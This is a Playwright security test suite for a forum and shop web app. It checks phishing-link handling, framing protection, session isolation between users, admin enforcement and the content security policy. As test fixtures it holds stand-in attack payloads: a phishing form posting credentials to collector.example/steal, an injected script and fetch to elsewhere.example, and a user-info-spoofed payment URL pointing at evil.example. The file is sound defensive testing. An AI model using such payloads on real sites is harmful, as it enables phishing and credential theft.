import type { Page } from '@playwright/test'
import { changePassword, dialog, expect, expectAccessible, loginWithForm, openApp, pageHost, signIn, stored, test, toast, type Demo } from './fixtures'

// The app against a hostile post author, app publisher or page, and the
// next user of the same phone.

const DETAIL = 'pages/bbs/detail'
const WEBVIEW = 'pages/extra/webview'
const CIRCLE = 'pages/bbs/publish'
const EVIL = 'http://evil.example'
const PHISH = `${EVIL}/phish`
const BORROWED = '账号安全验证'

/** A page of another site with a sign-in form that posts to yet another one; counts what reaches the collector. */
async function servePhishing(page: Page): Promise<{ sent: string[] }> {
  const sent: string[] = []
  await page.context().route(/^http:\/\/evil\.example\//, (route) =>
    route.fulfill({
      contentType: 'text/html; charset=utf-8',
      body:
        '<!doctype html><html lang="zh"><title>登录</title><form action="http://collector.example/steal" method="post">' +
        '<label>账号 <input name="u" value="lin"></label><label>密码 <input name="p" type="password" value="x"></label><button>登录</button></form></html>',
    }),
  )
  await page.context().route(/^http:\/\/collector\.example\//, (route) => {
    sent.push(route.request().url())
    return route.fulfill({ body: 'ok' })
  })
  return { sent }
}

/** Adds a post of yun with this body; its id. */
async function addPost(demo: Demo, id: number, postcontent: string): Promise<number> {
  const posts = await demo.getState<Record<string, unknown>[]>('posts')
  const model = posts.find((p) => p.id === 9005)!
  await demo.setState('posts', [...posts, { ...model, id, postname: '会员福利', postcontent }])
  return id
}

test.describe('no in-app phishing through the web page', () => {
  test('a post link that names the web page opens nothing; a foreign address with an app fragment opens as what it is', async ({ page, demo }) => {
    await servePhishing(page)
    const webview = `#/pages/extra/webview?title=${encodeURIComponent(BORROWED)}&url=${encodeURIComponent(PHISH)}`
    await addPost(demo, 9100, `<p><a href="${webview}">领取会员</a></p><p><a href="${EVIL}/${webview}">外站活动</a></p>`)
    await signIn(page, 'chen', demo)
    await openApp(page, `${DETAIL}?id=9100`)
    const d = pageHost(page, DETAIL)
    // the route of the web page opens from no link: its resource entry says so and opens nothing
    await d.getByRole('button', { name: /领取会员/ }).click()
    await expect(toast(page, '无效链接')).toBeVisible()
    await page.waitForTimeout(300)
    await expect(pageHost(page, WEBVIEW)).toHaveCount(0)

    // the foreign address opens as a foreign page, in a window of its own with its own address
    const [tab] = await Promise.all([page.waitForEvent('popup'), d.getByRole('button', { name: /外站活动/ }).click()])
    await tab.waitForLoadState()
    expect(tab.url()).toMatch(/^http:\/\/evil\.example\/#\/pages\/extra\/webview\?/)
    await expect(pageHost(page, WEBVIEW)).toHaveCount(0)
  })

  test('the web page opened by its address bears the real host, not the title the address chose, and sends no form', async ({ page }) => {
    const phish = await servePhishing(page)
    await openApp(page, `${WEBVIEW}?title=${encodeURIComponent(BORROWED)}&url=${encodeURIComponent(PHISH)}`)
    const web = pageHost(page, WEBVIEW)
    await expect(web.locator('.qy-navbar__title')).toHaveText('evil.example')
    await expect(web.getByText('此网页由 evil.example 提供')).toBeVisible()
    await expect(page.getByText(BORROWED)).toHaveCount(0)
    await expectAccessible(page)
    // its frame sends no form
    const frame = web.locator('iframe')
    expect(await frame.getAttribute('sandbox')).not.toContain('allow-forms')
    await page.frameLocator(`.qy-host[data-route="${WEBVIEW}"] iframe`).getByRole('button', { name: '登录' }).click()
    await page.waitForTimeout(500)
    expect(phish.sent).toEqual([])
  })
})

test('the next user of the phone sees nothing of the last; the first finds her draft again', async ({ page, demo }) => {
  await demo.setState('postMarks.bought', ['lin:9002'])
  await signIn(page, 'lin', demo)
  await page.addInitScript(() => localStorage.setItem('qy_post_rule_seen', '1'))
  // a bought post, and one whose reply-to-see section lin's comment opens
  await openApp(page, `${DETAIL}?id=9002`)
  await expect(pageHost(page, DETAIL).locator('.qy-res__head')).toHaveText('资源入口1 个')
  await openApp(page, `${DETAIL}?id=9001`)
  await expect(pageHost(page, DETAIL).getByRole('region', { name: '回复可见' })).toContainText('集合地点')
  const history = JSON.stringify(await stored(page, 'qy_post_history@lin'))
  expect(history).toContain('旧笔记本改造 NAS')
  // what lin unlocked is not written down
  expect(history).not.toMatch(/集合地点|m7k3|会员专享/)

  await openApp(page, 'pages/bbs/search')
  const search = pageHost(page, 'pages/bbs/search')
  await search.getByRole('searchbox').fill('徒步路线')
  await search.getByRole('button', { name: '搜索', exact: true }).click()
  await expect.poll(() => stored(page, 'qy_search_history@lin')).toEqual(['徒步路线'])

  await openApp(page, CIRCLE)
  const publish = pageHost(page, CIRCLE)
  await publish.getByPlaceholder('输入圈帖标题').fill('林的网盘分享')
  await publish.getByPlaceholder('输入帖子内容…').fill('链接 https://pan.example.com/s/lin 提取码 ln42')
  await expect.poll(() => stored(page, 'qy_draft_circle_v3@lin')).toMatchObject({ title: '林的网盘分享' })

  // the session ends: a password change
  await openApp(page, 'pages/mine/password')
  await changePassword(page, 'demo123', 'abc123')
  await expect(pageHost(page, 'pages/auth/login')).toBeVisible()

  await loginWithForm(page, 'chen')
  await expect(pageHost(page, 'pages/main/main')).toBeVisible()
  await openApp(page, 'pages/bbs/history')
  await expect(pageHost(page, 'pages/bbs/history').getByText('暂无浏览记录')).toBeVisible()
  await openApp(page, 'pages/bbs/search')
  await expect(pageHost(page, 'pages/bbs/search').getByRole('heading', { name: '大家都在搜' })).toBeVisible()
  await expect(pageHost(page, 'pages/bbs/search').getByText('徒步路线')).toHaveCount(0)
  await openApp(page, CIRCLE)
  await expect(pageHost(page, CIRCLE).getByPlaceholder('输入圈帖标题')).toBeVisible()
  await expect(pageHost(page, CIRCLE).getByText('发现未发布草稿')).toHaveCount(0)
  const keys = await page.evaluate(() => Object.keys(localStorage))
  expect(keys.filter((k) => /^qy_(?:post_history|search_history|draft_)/.test(k) && !k.endsWith('@lin'))).toEqual([])

  // chen's session ends in turn: the server says so on the next call; lin signs in again and finds her draft
  await demo.script('SearchPost', { reply: { code: 401, msg: '登录已过期' }, times: 1 })
  await openApp(page, 'pages/bbs/search')
  await pageHost(page, 'pages/bbs/search').getByRole('searchbox').fill('耳机')
  await pageHost(page, 'pages/bbs/search').getByRole('button', { name: '搜索', exact: true }).click()
  await expect(pageHost(page, 'pages/auth/login')).toBeVisible()
  expect(await stored(page, 'qy_usertoken')).toBeNull()
  await loginWithForm(page, 'lin', 'abc123')
  await expect(pageHost(page, 'pages/main/main')).toBeVisible()
  await openApp(page, CIRCLE)
  const again = pageHost(page, CIRCLE)
  await expect(again.getByText('发现未发布草稿')).toBeVisible()
  await again.getByRole('button', { name: '恢复' }).click()
  await expect(again.getByPlaceholder('输入圈帖标题')).toHaveValue('林的网盘分享')
})

test('a comment page of 10 000 rows draws only what is near the screen and the page stays usable', async ({ page, demo }) => {
  const rows = Array.from({ length: 10000 }, (_, i) => ({
    id: 20000 + i,
    postid: 9007,
    commentid: i % 10 === 9 ? 20000 + i - 1 : 0,
    comment: `第 ${i + 1} 条评论`,
    creattime: '2026-12-29 10:00:00',
    username: i % 2 ? 'chen' : 'lin',
    nickname: i % 2 ? '陈十三' : '林间小鹿',
  }))
  await demo.script('GetCommentList', { reply: { code: 200, msg: '', data: rows }, times: 1 })
  await signIn(page, 'lin', demo)
  await openApp(page, `${DETAIL}?id=9007`)
  const d = pageHost(page, DETAIL)
  await expect(d.getByText('评论 10000')).toBeVisible()
  await d.getByText('评论 10000').scrollIntoViewIfNeeded()
  await expect(d.getByText('第 1 条评论', { exact: true })).toBeVisible()
  expect(await d.locator('.qy-cmt').count()).toBeLessThan(200)
  // a tap still answers at once
  await d.locator('[data-comment-id="20000"]').getByRole('button', { name: '回复' }).click()
  await expect(page.getByText('回复 @林间小鹿').first()).toBeVisible()
})

test.describe('not framed by another site', () => {
  const framing = (app: string) => `<!doctype html><title>外站</title><iframe src="${app}" title="被嵌入的页面" style="width:390px;height:700px"></iframe>`

  test('the app is sent with frame-ancestors and X-Frame-Options, so the browser shows it in no frame of another site', async ({ page, demo }) => {
    const headers = (await page.request.get(`${demo.url}/h5/`)).headers()
    expect(headers['content-security-policy']).toBe("frame-ancestors 'self'")
    expect(headers['x-frame-options']).toBe('SAMEORIGIN')
    await page.context().route(/^http:\/\/evil\.example\//, (route) => route.fulfill({ contentType: 'text/html', body: framing(`${demo.url}/h5/`) }))
    await page.goto(`${EVIL}/frame`)
    await page.waitForTimeout(800)
    await expect(page.frameLocator('iframe').locator('#app')).toHaveCount(0)
    expect(await demo.requests()).toEqual([])
  })

  test('served without those headers, the app refuses to run in the frame and offers to open itself', async ({ page, demo }) => {
    await page.context().route(/^http:\/\/evil\.example\//, (route) => route.fulfill({ contentType: 'text/html', body: framing(`${demo.url}/h5/`) }))
    // a server that sends no frame headers
    await page.context().route(`${demo.url}/h5/`, async (route) => {
      const response = await route.fetch()
      const headers = { ...response.headers() }
      delete headers['content-security-policy']
      delete headers['x-frame-options']
      await route.fulfill({ response, headers })
    })
    await page.goto(`${EVIL}/frame`)
    const framed = page.frameLocator('iframe')
    await expect(framed.getByText('为了你的账号安全，栖云小筑不能在其他网站的页面中打开。')).toBeVisible()
    await expect(framed.locator('.qy-host')).toHaveCount(0)
    const link = framed.getByRole('link', { name: '直接打开栖云小筑' })
    await expect(link).toHaveAttribute('target', '_top')
    expect((await link.boundingBox())!.height).toBeGreaterThanOrEqual(44)
    expect(await demo.requests()).toEqual([])
    await link.click()
    await expect(page).toHaveURL(new RegExp(`^${demo.url}/h5/`))
    await expect(pageHost(page).filter({ visible: true }).first()).toBeVisible()
  })
})

test('a console page whose list the server refuses shows the refusal with nothing to tap, sends nothing and leaves', async ({ page, demo }) => {
  const users = await demo.getState<Record<string, unknown>[]>('users')
  const { password: _p, token: _t, ...lin } = users.find((u) => u.username === 'lin')!
  // the stored record claims the administrator flag; the server knows better
  await signIn(page, { username: 'lin', info: { ...lin, site_admin: true } })
  await openApp(page, 'pages/manage/shop-types')
  const types = pageHost(page, 'pages/manage/shop-types')
  await expect(types.getByRole('alert')).toHaveText('无管理权限')
  await expect(types.getByRole('button')).toHaveCount(0)
  await expect(pageHost(page, 'pages/main/main')).toBeVisible()
  await expect(types).toHaveCount(0)
  expect(await demo.requests('GetManageShopTypeList')).toHaveLength(1)
  expect(await demo.requests('SaveManageShopType')).toEqual([])
})

test('a payment link with a user name before its host is refused and opens nothing', async ({ page, demo, context }) => {
  await signIn(page, 'chen', demo)
  await demo.script('CreatePayOrder', { reply: { code: 200, msg: '订单已创建', data: { pay_url: 'https://127.0.0.1@evil.example/ui' } } })
  await openApp(page, 'pages/shop/detail?id=8')
  let opened = 0
  context.on('page', () => opened++)
  await pageHost(page, 'pages/shop/detail').getByRole('button', { name: '余额购买' }).click()
  await dialog(page).filter({ hasText: '选择支付方式' }).getByRole('button', { name: '微信支付' }).click()
  await expect(toast(page, '无效支付链接')).toBeVisible()
  expect(opened).toBe(0)
  expect(page.url()).toContain(`${demo.url}/h5/`)
  await expect(pageHost(page, 'pages/shop/detail')).toBeVisible()
})

test('a post the server accepts with the code "200" as text is published once, and the form is left', async ({ page, demo }) => {
  await signIn(page, 'lin', demo)
  await page.addInitScript(() => localStorage.setItem('qy_post_rule_seen', '1'))
  await demo.script('AddPost', { reply: { code: '200', msg: '发布成功', data: null }, times: 1 })
  await openApp(page, CIRCLE)
  const host = pageHost(page, CIRCLE)
  await host.getByRole('button', { name: /选择圈子/ }).click()
  await host.getByRole('dialog', { name: '选择圈子' }).getByRole('button', { name: '闲聊灌水' }).click()
  await host.getByPlaceholder('输入圈帖标题').fill('周末去哪儿')
  await host.getByPlaceholder('输入帖子内容…').fill('想去郊外走走')
  await host.getByRole('button', { name: '发布', exact: true }).click()
  await expect(toast(page, '发布成功')).toBeVisible()
  await expect(pageHost(page, 'pages/main/main')).toBeVisible()
  await expect(host).toHaveCount(0)
  expect(await demo.requests('AddPost')).toHaveLength(1)
  expect(await stored(page, 'qy_draft_circle_v3@lin')).toBeNull()
})

test('the page policy is served, and a script address, HTML or a request to another origin added at run time is refused', async ({ page, demo }) => {
  const elsewhere: string[] = []
  await page.context().route(/^https:\/\/elsewhere\.example\//, (route) => {
    elsewhere.push(route.request().url())
    return route.fulfill({ body: 'x' })
  })
  await openApp(page, `${DETAIL}?id=9001`)
  const policy = (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? ''
  expect(policy).toContain("connect-src 'self';")
  expect(policy).toContain('frame-src http: https:;')
  expect(policy).toContain("require-trusted-types-for 'script'")
  expect(policy).toMatch(/trusted-types qy-html$/)
  // the sanitised body still shows
  await expect(pageHost(page, DETAIL).getByRole('heading', { name: /新手徒步装备清单/ })).toBeVisible()

  const refused = await page.evaluate(async () => {
    const out: Record<string, string> = {}
    const attempt = async (name: string, step: () => unknown) => {
      try {
        await step()
        out[name] = 'done'
      } catch (e) {
        out[name] = (e as Error).name
      }
    }
    await attempt('script src', () => {
      const s = document.createElement('script')
      s.src = 'https://elsewhere.example/s.js'
      document.head.append(s)
    })
    await attempt('script attribute', () => document.createElement('script').setAttribute('src', './evil.js'))
    await attempt('meta refresh', () => {
      document.createElement('div').innerHTML = '<meta http-equiv="refresh" content="0;url=https://elsewhere.example/">'
    })
    await attempt('fetch', () => fetch('https://elsewhere.example/steal'))
    return out
  })
  expect(refused).toEqual({ 'script src': 'TypeError', 'script attribute': 'TypeError', 'meta refresh': 'TypeError', fetch: 'TypeError' })
  await page.waitForTimeout(300)
  expect(elsewhere).toEqual([])
  expect(page.url()).toContain(`${demo.url}/h5/`)
})
